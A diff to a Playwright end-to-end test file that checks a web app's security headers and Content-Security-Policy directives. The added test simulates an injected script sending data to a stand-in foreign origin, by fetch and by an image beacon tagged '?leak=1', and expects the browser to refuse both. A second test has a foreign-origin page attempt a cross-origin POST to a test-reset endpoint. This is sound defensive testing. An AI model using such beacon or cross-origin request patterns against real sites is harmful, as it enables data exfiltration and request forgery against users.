@@ -33,6 +33,7 @@ test.beforeEach(async ({ page }) => {
 
 test('the web app is served unframeable with its own scripts only, and runs under that policy', async ({
   page,
+  consoleErrors,
 }) => {
   const index = await page.request.get('/');
   const policy = index.headers()['content-security-policy'] ?? '';
@@ -41,6 +42,16 @@ test('the web app is served unframeable with its own scripts only, and runs unde
   expect(index.headers()['x-frame-options']).toBe('DENY');
   expect(index.headers()['x-content-type-options']).toBe('nosniff');
   expect(index.headers()['referrer-policy']).toBe('no-referrer');
+  // Requests and pictures only to the build's own addresses: here the one origin of its server.
+  const directive = (name: string) =>
+    policy
+      .split(';')
+      .map((d) => d.trim().split(/\s+/))
+      .find(([n]) => n === name)
+      ?.slice(1);
+  expect(directive('default-src')).toEqual(["'self'"]);
+  expect(directive('connect-src')).toEqual(["'self'", E2E_ORIGIN, 'blob:', 'data:']);
+  expect(directive('img-src')).toEqual(["'self'", E2E_ORIGIN, 'data:', 'blob:']);
 
   await watchPolicy(page);
   await signedInUnlocked(page, { pin: PIN });
@@ -54,6 +65,35 @@ test('the web app is served unframeable with its own scripts only, and runs unde
     page.frameLocator('iframe[title="เงื่อนไขการใช้งาน"]').getByRole('heading', { name: 'นโยบายความเป็นส่วนตัว' }),
   ).toBeVisible();
   expect(await violations(page)).toEqual([]);
+
+  // What a script that got in would try: send to another origin, by a request or by a picture.
+  const elsewhere = E2E_ORIGIN.replace('127.0.0.1', 'localhost');
+  const sent = await page.evaluate(
+    (url) =>
+      fetch(`${url}/c/veltra-mini/time?leak=1`).then(
+        () => 'sent',
+        () => 'refused',
+      ),
+    elsewhere,
+  );
+  expect(sent).toBe('refused');
+  await page.evaluate((url) => {
+    const img = document.createElement('img');
+    img.src = `${url}/tiles/1/0/0.png?leak=1`;
+    document.body.appendChild(img);
+  }, elsewhere);
+  await expect
+    .poll(() => violations(page))
+    .toEqual([
+      `connect-src ${elsewhere}/c/veltra-mini/time?leak=1`,
+      `img-src ${elsewhere}/tiles/1/0/0.png?leak=1`,
+    ]);
+  // The browser reports both refusals on the console; those reports are the point here.
+  expect(
+    consoleErrors.every((e) => /Content Security Policy/.test(e)),
+    consoleErrors.join('\n'),
+  ).toBe(true);
+  consoleErrors.splice(0);
 });
 
 test('the sign-out ends the session on the server too', async ({ page }) => {
@@ -75,8 +115,9 @@ test('a page of another origin can neither call test control nor send it a form'
   consoleErrors,
 }) => {
   const token = await signedInUnlocked(page, { pin: PIN });
-  // The app's page stands in for another site: localhost is another origin than 127.0.0.1.
-  const other = E2E_ORIGIN.replace('127.0.0.1', 'localhost');
+  // Another site: a page of the server under another origin (localhost is not 127.0.0.1), outside
+  // the app and its policy.
+  await page.goto(`${E2E_ORIGIN.replace('127.0.0.1', 'localhost')}/c/veltra-mini/time`);
   const outcome = await page.evaluate(async (url) => {
     const json = await fetch(`${url}/__test__/reset`, {
       method: 'POST',
@@ -91,7 +132,7 @@ test('a page of another origin can neither call test control nor send it a form'
       () => undefined,
     );
     return json;
-  }, other);
+  }, E2E_ORIGIN);
   expect(outcome).toBe('refused');
   const profile = await page.request.get(`${FIRST_COMPANY_URL}api/profile`, {
     headers: { Authorization: `Bearer ${token}` },
